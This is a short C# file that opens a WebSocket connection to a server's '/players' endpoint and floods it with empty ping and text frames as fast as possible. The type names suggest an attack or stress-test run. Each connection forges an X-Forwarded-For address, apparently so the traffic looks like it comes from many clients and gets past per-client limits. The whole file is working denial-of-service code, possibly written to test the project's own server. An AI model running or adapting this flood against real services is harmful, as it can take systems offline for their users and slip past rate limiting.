using System.Net;
using System.Net.Sockets;
using System.Text;

namespace Velmora.Tools;

/// <summary>Sends empty WebSocket messages, and pings that need a response, as fast as the network allows.</summary>
static class EmptyFrames
{
    const int Count = 10_000;

    /// <summary>
    /// A ping and an empty text message, many times in a row. Each of them is a header of two bytes and a mask of four
    /// bytes, without any content.
    /// </summary>
    static readonly byte[] frames =
        [.. Enumerable.Repeat<byte[]>([0x89, 0x80, 0, 0, 0, 0, 0x81, 0x80, 0, 0, 0, 0], Count / 2)
            .SelectMany(static pair => pair)];

    public static async Task Send(Uri server, IPAddress ipAddress, AttackRun run)
    {
        using var client = new TcpClient();
        await client.ConnectAsync(server.Host, server.Port, run.End);
        var stream = client.GetStream();
        string request = $"""
            GET /players HTTP/1.1
            Host: {server.Authority}
            Connection: Upgrade
            Upgrade: websocket
            Sec-WebSocket-Version: 13
            Sec-WebSocket-Key: {Convert.ToBase64String(new byte[16])}
            X-Forwarded-For: {ipAddress}


            """.ReplaceLineEndings("\r\n");
        await stream.WriteAsync(Encoding.ASCII.GetBytes(request), run.End);
        var reading = stream.CopyToAsync(Stream.Null, CancellationToken.None);
        try
        {
            while (!run.IsOver && !reading.IsCompleted)
            {
                await stream.WriteAsync(frames, run.End);
                run.AddAccepted(Count);
            }
        }
        catch (Exception exception) when (exception is IOException or OperationCanceledException) { }
    }
}
